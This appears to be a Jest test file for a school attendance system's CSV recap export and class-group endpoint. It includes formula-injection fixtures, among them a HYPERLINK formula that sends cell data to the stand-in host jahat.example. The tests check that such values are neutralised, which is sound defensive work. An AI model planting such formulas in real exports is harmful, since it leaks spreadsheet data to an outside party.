/*
 * Checks the monthly attendance recap, served as CSV, and the list of class groups a teacher has
 * lessons with. beforeAll adds lessons of two teachers, students with difficult names and
 * attendance records to one class group, and the tests after it only read that data. The expected
 * headers and rows follow directly from those records, so a change to the set-up changes the
 * expected strings too. The server's clock is fixed in the middle of December 2026, the month most
 * requests ask for.
 */
import { csvField } from '../src/csv';
import { bearer, signIn, startTestServer, type SignedIn, type TestServer } from './helpers';

/**
 * One character in a JavaScript string but three bytes, EF BB BF, in UTF-8. That is why `lines`
 * cuts a length of 1 while the raw check looks at three bytes.
 */
const BOM = '\uFEFF';

describe("a month's recap and the teacher's class groups", () => {
  let server: TestServer;
  const who: Record<string, SignedIn> = {};
  let rombel: { id: number; nama_rombel: string };
  let untaught: number;
  let awkward: number;
  let first: number;
  // Names and numbers a spreadsheet would read as formulas, as they are stored and as the file must give them.
  const formulaLike: [string, string, string, string][] = [
    [
      '=HYPERLINK("http://jahat.example/?d="&A1,"Klik")',
      'FX1',
      `"'=HYPERLINK(""http://jahat.example/?d=""&A1,""Klik"")"`,
      'FX1',
    ],
    ['+62 812 3456', 'FX2', `"'+62 812 3456"`, 'FX2'],
    ['-Ani Lestari', 'FX3', `"'-Ani Lestari"`, 'FX3'],
    ['@SUM(A1:A9)', '=1+1', `"'@SUM(A1:A9)"`, `"'=1+1"`],
  ];

  beforeAll(async () => {
    server = await startTestServer({ now: () => new Date('2026-12-15T03:00:00Z') });
    for (const username of ['guru1', 'guru2', 'siswa1', 'pendaftar1']) who[username] = await signIn(server, username);
    const write = server.db;
    const guru1 = Number(who.guru1.user.id);
    const guru2 = Number(who.guru2.user.id);
    // The group must be taught by both teachers, or the tests could not show that each recap
    // leaves out the other's lessons.
    const found = await write.get<{ id: number; nama_rombel: string }>(
      `SELECT r.id, r.nama_rombel FROM rombel r
       WHERE EXISTS (SELECT 1 FROM jadwal WHERE id_rombel = r.id AND user_id = ?)
         AND EXISTS (SELECT 1 FROM jadwal WHERE id_rombel = r.id AND user_id = ?)
       ORDER BY r.id LIMIT 1`,
      guru1,
      guru2,
    );
    if (!found) throw new Error('no class group taught by both guru1 and guru2');
    rombel = found;

    const mapel = async (nama: string) =>
      (await write.get<{ id: number }>('SELECT id FROM mapel WHERE nama_mapel = ?', nama))?.id;
    const lesson = async (userId: number, nama: string, jam: string) =>
      write.insert(
        `INSERT INTO jadwal (user_id, id_rombel, id_mapel, hari, jam_mulai, jam_selesai)
         VALUES (?, ?, ?, 'Selasa', ?, '15:00:00')`,
        userId,
        rombel.id,
        await mapel(nama),
        jam,
      );
    // Start times the seeded timetable leaves free: a class group has one lesson per day and start time.
    const fisika = await lesson(guru1, 'Fisika', '09:05:00');
    // Inserted after Fisika but starting earlier, at 07:05 against 09:05. The recap must put
    // Matematika first, which shows that columns follow the start time and not the order of
    // insertion.
    const matematika = await lesson(guru1, 'Matematika', '07:05:00');
    const bahasa = await lesson(guru2, 'Bahasa Indonesia', '11:05:00');

    // The name holds a comma and double quotes, so its CSV field must be quoted and its inner
    // quotes doubled.
    awkward = await write.insert(
      `INSERT INTO siswa (id_rombel, nama_lengkap, nis, nisn, jenis_kelamin)
       VALUES (?, 'Sari, "Ayu" Lestari', '2026X1', '9999999991', 'Perempuan')`,
      rombel.id,
    );
    // Each entry holds the stored name and number, then the CSV fields expected for them. The
    // 'FX-' prefix in `nisn` is what the next query uses to leave these students out of `members`,
    // so they get no marks at all.
    for (const [i, [nama, nis]] of formulaLike.entries()) {
      await write.run(
        `INSERT INTO siswa (id_rombel, nama_lengkap, nis, nisn, jenis_kelamin) VALUES (?, ?, ?, ?, 'Laki-laki')`,
        rombel.id,
        nama,
        nis,
        `FX-${i}`,
      );
    }
    const members = (
      await write.all<{ id: number }>(
        "SELECT id FROM siswa WHERE id_rombel = ? AND id <> ? AND nisn NOT LIKE 'FX-%' ORDER BY id",
        rombel.id,
        awkward,
      )
    ).map((r) => r.id);
    first = members[0];

    // A record with every member "Hadir" except the marks given; the awkward student only where given.
    const record = async (jadwalId: number, userId: number, tanggal: string, marks: Record<number, string>) => {
      // Marks are looked up by student id. A student outside `members` gets a row only through the
      // awkward case below, and one without a row must appear as an empty cell, not as present.
      const id = await write.insert(
        `INSERT INTO absensi_mapel (jadwal_id, tanggal, user_id, created_at) VALUES (?, ?, ?, '2026-12-01T00:00:00Z')`,
        jadwalId,
        tanggal,
        userId,
      );
      const insert = (siswa: number, status: string) =>
        write.run(
          "INSERT INTO absensi_siswa (absensi_mapel_id, siswa_id, status, updated_at) VALUES (?, ?, ?, '')",
          id,
          siswa,
          status,
        );
      for (const siswa of members) await insert(siswa, marks[siswa] ?? 'Hadir');
      if (marks[awkward] !== undefined) await insert(awkward, marks[awkward]);
    };
    // For guru1 the December columns are Matematika, Fisika and then the 8th. `first` reads H,I,S
    // there with totals 1,1,1,0, and the awkward student reads A and two blanks with totals
    // 0,0,0,1.
    await record(fisika, guru1, '2026-12-01', { [first]: 'Izin' });
    await record(matematika, guru1, '2026-12-01', { [first]: 'Hadir', [awkward]: 'Alpa' });
    await record(fisika, guru1, '2026-12-08', { [first]: 'Sakit' });
    await record(bahasa, guru2, '2026-12-08', { [first]: 'Alpa', [awkward]: 'Sakit' });
    // Either side of the month.
    await record(matematika, guru1, '2026-11-30', { [first]: 'Alpa' });
    // If this record or the one of 30 November slipped into December, the header would gain a date
    // and `first` would no longer have 0 under A.
    await record(matematika, guru1, '2027-01-01', { [first]: 'Alpa' });

    // A group without any lesson: its recap must be refused and the teacher's list must not show
    // it.
    untaught = await write.insert("INSERT INTO rombel (nama_rombel, id_kelas, id_jurusan) VALUES ('XII IPS 9', 1, 1)");
  });
  afterAll(async () => {
    await server.close();
  });

  const get = (caller: string, query: string) =>
    server.request({ path: `/api/rekap_presensi.php${query}`, headers: bearer(who[caller].token) });
  // The file ends with CRLF, so the last element is an empty string that is not a row.
  const lines = (body: string) => body.slice(BOM.length).split('\r\n');

  it("gives a teacher's own lessons of the month as CSV a spreadsheet opens: BOM, quoting, CRLF", async () => {
    const res = await get('guru1', `?rombel_id=${rombel.id}&bulan=2026-12`);
    expect(res.statusCode).toBe(200);
    expect(res.headers['content-type']).toBe('text/csv; charset=utf-8');
    const safe = rombel.nama_rombel.replace(/ /g, '-');
    expect(res.headers['content-disposition']).toBe(`attachment; filename="rekap-${safe}-2026-12.csv"`);
    expect([...res.raw.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(res.body.endsWith('\r\n')).toBe(true);
    // With every CRLF pair removed, a CR or LF that is left would be a bare line break.
    expect(res.body.replace(/\r\n/g, '')).not.toMatch(/[\r\n]/);

    // A date carries the subject in brackets only where the caller has more than one lesson that
    // day: 1 December has two, the 8th has one.
    const [header, ...rest] = lines(res.body);
    // Two of the caller's lessons on 1 December (earlier one first), one on the 8th; guru2's lesson is not there.
    expect(header).toBe('NIS,Nama,2026-12-01 (Matematika),2026-12-01 (Fisika),2026-12-08,H,I,S,A');
    const rows = rest.slice(0, -1);
    expect(rest[rest.length - 1]).toBe('');
    const roster = await server.db.all<{ id: number; nis: string; nama_lengkap: string }>(
      'SELECT id, nis, nama_lengkap FROM siswa WHERE id_rombel = ?',
      rombel.id,
    );
    // Every student of the group has a row, including those without a single mark.
    expect(rows).toHaveLength(roster.length);
    const nisOf = (id: number) => roster.find((s) => s.id === id)?.nis;
    expect(rows).toContain(`2026X1,"Sari, ""Ayu"" Lestari",A,,,0,0,0,1`);
    expect(rows).toContain(`${nisOf(first)},${roster.find((s) => s.id === first)?.nama_lengkap},H,I,S,1,1,1,0`);
    // By name, in the school's order (the names that look like formulas have a test of their own).
    const names = rows
      .filter((r) => !formulaLike.some(([, , , nis]) => r.startsWith(`${nis},`)))
      .map((r) => roster.find((s) => r.startsWith(`${s.nis},`))?.nama_lengkap ?? '');
    // Sorts a copy, because sort works in place and would otherwise compare the array with itself.
    // Base sensitivity ignores case and accents.
    expect(names).toEqual([...names].sort((a, b) => a.localeCompare(b, 'id', { sensitivity: 'base' })));
  });

  it('gives names and numbers that look like formulas as text, every other character kept', async () => {
    const res = await get('guru1', `?rombel_id=${rombel.id}&bulan=2026-12`);
    const rows = lines(res.body);
    // Three empty cells for guru1's three lessons, then four zero totals, since these students
    // have no marks.
    for (const [, , nama, nis] of formulaLike) expect(rows).toContain(`${nis},${nama},,,,0,0,0,0`);
  });

  // Only the first character decides: a leading '=', tab or CR gets an apostrophe and quotes,
  // while '=' or '-' further in leaves the field unchanged.
  it.each([
    ['=1+1', `"'=1+1"`],
    ['\tTab di depan', `"'\tTab di depan"`],
    ['\rCR di depan', `"'\rCR di depan"`],
    ['a=b', 'a=b'],
    ['Nur-Hasanah', 'Nur-Hasanah'],
    ['', ''],
  ])('writes the field %j as %j', (value, field) => {
    expect(csvField(value)).toBe(field);
  });

  it('gives another teacher only their own lesson of the same group', async () => {
    const res = await get('guru2', `?rombel_id=${rombel.id}&bulan=2026-12`);
    expect(res.statusCode).toBe(200);
    const [header, ...rest] = lines(res.body);
    // The group also had Fisika on 8 December, but that is guru1's lesson. It adds no column here
    // and does not make the date need a subject.
    expect(header).toBe('NIS,Nama,2026-12-08,H,I,S,A');
    expect(rest).toContain(`2026X1,"Sari, ""Ayu"" Lestari",S,0,0,1,0`);
  });

  it('gives the header row alone for a month with nothing', async () => {
    const res = await get('guru1', `?rombel_id=${rombel.id}&bulan=2026-10`);
    expect(res.statusCode).toBe(200);
    // No records means no student rows either, not a roster full of zeros.
    expect(res.body).toBe(`${BOM}NIS,Nama,H,I,S,A\r\n`);
  });

  // The queries are functions because this table is built before beforeAll has set `rombel` and
  // `untaught`. Callers without a right to the group get 403; an unknown group or a malformed or
  // absent parameter gets 400.
  it.each([
    ['a student', 'siswa1', () => `?rombel_id=${rombel.id}&bulan=2026-12`, 403],
    ['an applicant', 'pendaftar1', () => `?rombel_id=${rombel.id}&bulan=2026-12`, 403],
    ['a group the teacher has no lessons with', 'guru1', () => `?rombel_id=${untaught}&bulan=2026-12`, 403],
    ['an unknown group', 'guru1', () => '?rombel_id=999999&bulan=2026-12', 400],
    ['a group id that is a word', 'guru1', () => '?rombel_id=satu&bulan=2026-12', 400],
    ['month 13', 'guru1', () => `?rombel_id=${rombel.id}&bulan=2026-13`, 400],
    ['a month without its leading zero', 'guru1', () => `?rombel_id=${rombel.id}&bulan=2026-1`, 400],
    ['a whole date', 'guru1', () => `?rombel_id=${rombel.id}&bulan=2026-12-01`, 400],
    ['no month', 'guru1', () => `?rombel_id=${rombel.id}`, 400],
  ])('refuses %s with an envelope', async (_case, caller, query, status) => {
    const res = await get(caller, query());
    expect(res.statusCode).toBe(status);
    expect(res.json()).toEqual({ success: false, message: expect.any(String) });
  });

  it('lists the class groups a teacher has lessons with, for teachers only', async () => {
    const res = await server.request({ path: '/api/rombel_saya.php', headers: bearer(who.guru1.token) });
    expect(res.statusCode).toBe(200);
    const { success, data } = res.json() as { success: unknown; data: { id: number; nama_rombel: string }[] };
    expect(success).toBe(true);
    expect(data).toContainEqual(rombel);
    expect(data.map((r) => r.id)).not.toContain(untaught);
    for (const row of data) expect(Object.keys(row).sort()).toEqual(['id', 'nama_rombel']);
    // guru1 has several lessons with `rombel`, so a plain join on lessons would list the group
    // more than once.
    expect(new Set(data.map((r) => r.id)).size).toBe(data.length);

    const refused = await server.request({ path: '/api/rombel_saya.php', headers: bearer(who.siswa1.token) });
    expect(refused.statusCode).toBe(403);
  });
});
